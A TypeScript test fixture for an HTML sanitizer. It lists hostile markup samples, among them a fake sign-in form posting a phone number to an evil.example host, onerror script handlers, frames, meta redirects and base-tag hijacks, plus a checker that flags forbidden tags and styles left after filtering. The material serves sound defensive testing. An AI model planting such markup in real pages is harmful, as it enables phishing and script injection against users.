/**
 * Markup a hostile server field can hold, each with what must not survive the filter. Shared by
 * the filter's unit test and the browser test of the packaged pages.
 */
export interface HostileMarkup {
  name: string
  markup: string
  /** Text a reader still sees after the filter, where any is meant to stay. */
  keeps?: string
}

export const HOSTILE_MARKUP: readonly HostileMarkup[] = [
  {
    name: 'a full-screen overlay',
    markup: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">请重新登录</div>',
    keeps: '请重新登录',
  },
  {
    name: 'a fake sign-in form posting to another host',
    markup: '<form action="https://evil.example/steal" method="post"><input name="mobile" placeholder="手机号"><button type="submit">登录</button></form>',
  },
  { name: 'a link to another site', markup: '<a href="https://evil.example/" target="_top">查看详情</a>', keeps: '查看详情' },
  {
    name: 'styles that move or blow up the box',
    markup: '<span style="color:red;position:absolute;transform:scale(50);margin-top:-2000px;width:5000px;font-size:40vw">轨压</span>',
    keeps: '轨压',
  },
  { name: 'the app\'s own classes', markup: '<p class="van-overlay van-popup--top">盖住整屏</p>', keeps: '盖住整屏' },
  { name: 'a picture with an error handler', markup: '<img src="https://img.example/a.png" onerror="window.__hostile=1">' },
  { name: 'a broken picture with an error handler', markup: '<img src=x onerror="window.__hostile=1">' },
  { name: 'a frame', markup: '<iframe src="https://evil.example/"></iframe>' },
  { name: 'a refresh to another site', markup: '<meta http-equiv="refresh" content="0;url=https://evil.example/">' },
  { name: 'a new base address', markup: '<base href="https://evil.example/">' },
]

/** What of the filtered markup, once parsed into `root`, still breaks the rules; [] when none. */
export function hostileLeftovers(root: ParentNode): string[] {
  const found: string[] = []
  for (const el of Array.from(root.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase()
    if (['form', 'input', 'button', 'select', 'textarea', 'iframe', 'frame', 'object', 'embed', 'a', 'meta', 'base', 'script', 'link'].includes(tag)) found.push(`<${tag}>`)
    for (const attr of Array.from(el.attributes)) {
      if (/^on/i.test(attr.name) || attr.name === 'class' || attr.name === 'href' || attr.name === 'action' || attr.name === 'target') found.push(`${tag}[${attr.name}]`)
    }
    const style = el.getAttribute('style') ?? ''
    if (/position|transform|z-index|inset|(?:^|;)\s*(?:top|left|right|bottom)\s*:|\d\s*(?:vw|vh)\b|-\s*\d|\d{4,}/i.test(style)) found.push(`${tag}[style=${style}]`)
  }
  return found
}
